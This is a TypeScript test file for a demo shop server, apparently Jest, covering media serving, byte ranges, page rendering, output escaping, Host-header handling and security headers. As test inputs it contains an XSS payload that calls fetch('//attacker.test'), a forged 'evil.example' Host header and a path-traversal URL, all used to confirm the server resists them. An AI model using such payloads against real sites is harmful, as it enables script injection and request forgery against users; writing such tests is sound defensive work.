import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { startDemoStore, type DemoStore } from '../../start_demo_store';
import { storeForTests } from '../../../test_support/store_client';
import { allImageFiles } from '../media_routes';
import { featureClipPath } from '../video_routes';
import { appPagePolicy } from '../../core/security_headers';
import { blogEntries } from '../../../seed/blog/blog_posts';
import { request as httpRequest } from 'node:http';

const { store } = storeForTests({ resetEachTest: false });

const pngSignature = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);

async function fetchBytes(address: string, headers: Record<string, string> = {}) {
  const response = await fetch(address, { headers });
  return { status: response.status, type: response.headers.get('content-type'), body: Buffer.from(await response.arrayBuffer()), headers: response.headers };
}

function pngSize(body: Buffer) {
  return { png: body.subarray(0, 8).equals(pngSignature), width: body.readUInt32BE(16), height: body.readUInt32BE(20) };
}

describe('the feature clip', () => {
  const webmSignature = Buffer.from([0x1a, 0x45, 0xdf, 0xa3]);

  test.each(['', '/pub'])('under "%s/media" it is a whole webm file, and a player gets the byte range it asks for', async (prefix) => {
    const whole = await fetchBytes(store.url + prefix + featureClipPath);
    expect([whole.status, whole.type, whole.headers.get('accept-ranges')]).toEqual([200, 'video/webm', 'bytes']);
    expect(whole.body.subarray(0, 4).equals(webmSignature)).toBe(true);
    const size = whole.body.length;
    const cases: [string, number, string | null, Buffer][] = [
      ['bytes=0-', 206, `bytes 0-${size - 1}/${size}`, whole.body],
      ['bytes=4-9', 206, `bytes 4-9/${size}`, whole.body.subarray(4, 10)],
      ['bytes=-4', 206, `bytes ${size - 4}-${size - 1}/${size}`, whole.body.subarray(size - 4)],
      [`bytes=${size}-`, 416, `bytes */${size}`, Buffer.alloc(0)],
      ['bytes=9-4', 416, `bytes */${size}`, Buffer.alloc(0)],
    ];
    for (const [range, status, contentRange, body] of cases) {
      const part = await fetchBytes(store.url + prefix + featureClipPath, { range });
      expect([range, part.status, part.headers.get('content-range')]).toEqual([range, status, contentRange]);
      expect(part.body.equals(body)).toBe(true);
    }
  });
});

describe('images', () => {
  test.each([
    ['a product image as the app joins it', '/pub/media/catalog/product//a/c/ac-nil-15c-1.png', 'image/png'],
    ['the same through /media', '/media/catalog/product//a/c/ac-nil-15c-1.png', 'image/png'],
    ['a category picture', '/pub/media/catalog/category/kettles.png', 'image/png'],
    ['a brand logo', '/media/brands/nilora.svg', 'image/svg+xml'],
    ['a payment icon', '/media/payment/cashondelivery.svg', 'image/svg+xml'],
    ['an attachment icon', '/media/mpattachments/icons/pdf.svg', 'image/svg+xml'],
    ['a label image', '/media/labels/best_seller.png', 'image/png'],
    ['the fallback image', '/media/placeholder.png', 'image/png'],
  ])('%s (%s) is served as %s', async (_name, address, type) => {
    const image = await fetchBytes(store.url + address);
    expect([image.status, image.type]).toEqual([200, type]);
    if (type === 'image/png') expect(pngSize(image.body).png).toBe(true);
    else expect(image.body.toString('utf8')).toMatch(/^<svg [^>]*xmlns="http:\/\/www\.w3\.org\/2000\/svg"/);
  });

  test('product images are about 600 × 600 and differ by product and image index', async () => {
    const files = ['a/c/ac-qam-15h-1.png', 'a/c/ac-qam-15h-2.png', 'a/c/ac-nil-15c-1.png'];
    const images = await Promise.all(files.map((file) => fetchBytes(`${store.url}/media/catalog/product/${file}`)));
    expect(images.map((image) => pngSize(image.body))).toEqual(files.map(() => ({ png: true, width: 600, height: 600 })));
    expect(new Set(images.map((image) => image.body.toString('base64'))).size).toBe(3);
  });

  test('brand logos carry the brand name', async () => {
    expect((await fetchBytes(`${store.url}/media/brands/qamara.svg`)).body.toString('utf8')).toContain('>Qamara<');
  });

  test('every image file the seeds name is served with its own type', async () => {
    const failures: string[] = [];
    for (const file of allImageFiles()) {
      const image = await fetchBytes(`${store.url}/${file.urlPath}`);
      const expected = file.urlPath.endsWith('.svg') ? 'image/svg+xml' : 'image/png';
      if (image.status !== 200 || image.type !== expected) failures.push(`${file.urlPath}: ${image.status} ${image.type}`);
    }
    expect(failures).toEqual([]);
  });

  test('every gallery file a product names is served through the product// address', async () => {
    const files = store.runtime.state.products.flatMap((product) => product.images);
    expect(files.length).toBeGreaterThan(60);
    const statuses = await Promise.all(files.map(async (file) => (await fetch(`${store.url}/pub/media/catalog/product/${file}`)).status));
    expect(statuses.filter((status) => status !== 200)).toEqual([]);
  });

  test.each([
    ['an unknown product file', '/media/catalog/product/a/c/no-such-file.png'],
    ['an unknown folder', '/media/elsewhere/placeholder.png'],
    ['a path climbing out', '/media/../package.json'],
    ['the media root', '/media/'],
  ])('%s answers 404 Not Found', async (_name, address) => {
    const response = await fetch(store.url + address);
    expect([response.status, response.statusText]).toEqual([404, 'Not Found']);
  });
});

describe('pages', () => {
  const product = () => store.runtime.state.products.find((candidate) => candidate.visibility === 4 && candidate.files.length > 0)!;

  test.each(['en', 'ar'] as const)('the share target /%s/<url key> shows the product in that language', async (lang) => {
    const page = await fetchBytes(`${store.url}/${lang}/${product().urlKey}`);
    expect([page.status, page.type]).toEqual([200, 'text/html; charset=utf-8']);
    const html = page.body.toString('utf8');
    expect(html).toContain(`lang="${lang}"`);
    expect(html).toContain(product().name[lang]);
    expect(html).not.toContain('<script');
  });

  test('an unknown URL key is a 404 page; a header category link opens its listing', async () => {
    expect((await fetch(`${store.url}/en/no-such-product`)).status).toBe(404);
    const listing = await fetchBytes(`${store.url}/ar/kettles.html`);
    expect(listing.status).toBe(200);
    expect(listing.body.toString('utf8')).toContain('الغلايات');
  });

  test('the attachment opens as a PDF; an unknown file id is a 404', async () => {
    const { id, files } = product();
    const pdf = await fetchBytes(`${store.url}/en/mpattachments/file/viewonline/id/${files[0].id}/product_id/${id}`);
    expect([pdf.status, pdf.type, pdf.body.subarray(0, 5).toString('latin1')]).toEqual([200, 'application/pdf', '%PDF-']);
    expect(pdf.body.toString('latin1')).toMatch(/startxref\n\d+\n%%EOF\n$/);
    expect((await fetch(`${store.url}/ar/mpattachments/file/viewonline/id/999/product_id/${id}`)).status).toBe(404);
  });

  test('the contact page holds every element the app\'s clean-up script removes, in order', async () => {
    const html = (await fetchBytes(`${store.url}/ar/contact`)).body.toString('utf8');
    const positions = ['<header', '<footer', 'class="items"', 'class="page-title-wrapper"', 'class="link-on-bottom"', 'class="contact-top"', 'id="embedded_messenger"'].map((marker) =>
      html.indexOf(marker),
    );
    expect(positions.every((position) => position >= 0)).toBe(true);
    expect(html).toContain('dir="rtl"');
  });

  test('the blog page links the posts of its language, and each link opens', async () => {
    const html = (await fetchBytes(`${store.url}/en/blog`)).body.toString('utf8');
    const links = [...html.matchAll(/href="([^"]+\/blog\/[^"]+\/)"/g)].map((match) => match[1]);
    expect(links).toHaveLength(25);
    expect((await fetch(links[0])).status).toBe(200);
  });
});

describe('what the pages write', () => {
  const hostile = '<img src=x onerror="fetch(\'//attacker.test\')">Sale';
  const post = () => blogEntries.find((entry) => entry.kind === 'post' && entry.lang === 'en')!;
  let title = '';
  beforeAll(() => {
    title = post().title;
    post().title = `${hostile} &#8211; now`;
  });
  afterAll(() => {
    post().title = title;
  });

  /** A GET with a Host header of the caller's choice, as a forged request sends it. */
  const withHost = (address: string, host: string) =>
    new Promise<{ status: number; location?: string; body: string }>((resolve, reject) => {
      const call = httpRequest(address, { headers: { host } }, (answer) => {
        let body = '';
        answer.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
        answer.on('end', () => resolve({ status: answer.statusCode ?? 0, location: answer.headers.location, body }));
      });
      call.on('error', reject);
      call.end();
    });

  test.each([
    ['the post page', () => `/blog/${post().slug}/`],
    ['the blog page', () => '/en/blog'],
  ])("%s writes a post's title as text: its markup shows, never runs", async (_name, address) => {
    const html = (await fetchBytes(store.url + address())).body.toString('utf8');
    expect(html).not.toContain('<img src=x');
    expect(html).toContain('&#60;img src=x onerror=&#34;fetch(&#39;//attacker.test&#39;)&#34;&#62;Sale – now');
  });

  test.each([
    ['the blog page', () => '/en/blog'],
    ['a category page', () => '/en/kettles.html'],
    ['a product page', () => `/en/${store.runtime.state.products.find((candidate) => candidate.visibility === 4)!.urlKey}`],
  ])("%s links to the store's own address, whatever Host the request names", async (_name, address) => {
    const page = await withHost(store.url + address(), 'evil.example');
    expect(page.status).toBe(200);
    expect(page.body).not.toContain('evil.example');
    expect(page.body).toContain(store.url);
  });

  test('the API names pictures at the store, whatever Host the request names', async () => {
    const answer = await withHost(`${store.url}/wp-json/wp/v2/posts?per_page=1&_embed`, 'evil.example');
    expect(answer.status).toBe(200);
    expect(answer.body).not.toContain('evil.example');
    expect(answer.body).toContain(store.url);
  });
});

describe('the web build', () => {
  let built: DemoStore;
  let unbuilt: DemoStore;
  const webDir = fs.mkdtempSync(path.join(os.tmpdir(), 'web-build-'));
  const emptyDir = fs.mkdtempSync(path.join(os.tmpdir(), 'no-build-'));

  beforeAll(async () => {
    fs.writeFileSync(path.join(webDir, 'index.html'), '<!DOCTYPE html><title>app shell</title>');
    fs.writeFileSync(path.join(webDir, 'app.js'), 'console.log(1)');
    fs.mkdirSync(path.join(webDir, '_expo/static/js/web'), { recursive: true });
    fs.writeFileSync(path.join(webDir, '_expo/static/js/web/index-0a1b2c.js'), 'console.log(2)');
    fs.mkdirSync(path.join(webDir, 'assets/fonts'), { recursive: true });
    fs.writeFileSync(path.join(webDir, 'assets/fonts/Font.0a1b2c.ttf'), 'font bytes');
    built = await startDemoStore({ port: 0, webDir });
    unbuilt = await startDemoStore({ port: 0, webDir: emptyDir });
  });
  afterAll(async () => {
    await Promise.all([built.close(), unbuilt.close()]);
    fs.rmSync(webDir, { recursive: true });
    fs.rmSync(emptyDir, { recursive: true });
  });

  const html = { accept: 'text/html,application/xhtml+xml' };

  test.each([
    ['/', 200, 'app shell', 'no-cache'],
    ['/some/app/route', 200, 'app shell', 'no-cache'],
    ['/index.html', 200, 'app shell', 'no-cache'],
    ['/app.js', 200, 'console.log(1)', 'no-cache'],
    ['/_expo/static/js/web/index-0a1b2c.js', 200, 'console.log(2)', 'public, max-age=31536000, immutable'],
    ['/assets/fonts/Font.0a1b2c.ttf', 200, 'font bytes', 'public, max-age=31536000, immutable'],
  ])('%s answers %s from the build', async (address, status, content, cache) => {
    const page = await fetchBytes(built.url + address, html);
    expect([page.status, page.headers.get('cache-control')]).toEqual([status, cache]);
    expect(page.body.toString('utf8')).toContain(content);
  });

  test.each(['/rest/V1/nothing', '//en/rest/V1/nothing', '/wp-json/wp/v2/nothing', '/media/nothing.png', '/pub/media/x.png', '/checkout/nothing', '/payment/nothing', '/demo-payment/x/y', '/en/a/b'])(
    'the build never shadows %s',
    async (address) => {
      const page = await fetchBytes(built.url + address, html);
      expect(page.status).toBe(404);
      expect(page.body.toString('utf8')).not.toContain('app shell');
    },
  );

  const answerHeaders = { 'x-content-type-options': 'nosniff', 'referrer-policy': 'strict-origin-when-cross-origin' };
  test.each([
    ["the app's page", '/', { 'content-security-policy': appPagePolicy(), 'x-frame-options': 'DENY' }],
    ["an app route's page", '/some/app/route', { 'content-security-policy': appPagePolicy(), 'x-frame-options': 'DENY' }],
    ['a script of the build', '/_expo/static/js/web/index-0a1b2c.js', {}],
    ["the shop's contact page, framed by the app", '/en/contact', { 'content-security-policy': expect.stringContaining("frame-ancestors 'self'"), 'x-frame-options': 'SAMEORIGIN' }],
    ['the payment page', '/demo-payment/unknown', { 'x-frame-options': 'SAMEORIGIN' }],
    ['a store answer', '/rest/V1/nothing', {}],
  ])('%s carries nosniff, the referrer policy and its own frame protection', async (_name, address, own) => {
    const page = await fetchBytes(built.url + address, html);
    expect(Object.fromEntries(page.headers.entries())).toMatchObject({ ...answerHeaders, ...own });
    if (!('x-frame-options' in own)) expect(page.headers.get('content-security-policy')).toBeNull();
  });

  test('without a build the API still runs and / says how to build', async () => {
    const page = await fetchBytes(unbuilt.url + '/', html);
    expect(page.body.toString('utf8')).toContain('npm run build:web');
    expect((await fetch(`${unbuilt.url}/health`)).status).toBe(200);
    const unknown = await fetchBytes(`${unbuilt.url}/elsewhere`, html);
    expect([unknown.status, JSON.parse(unknown.body.toString('utf8'))]).toEqual([404, { message: 'Request does not match any route.' }]);
  });
});
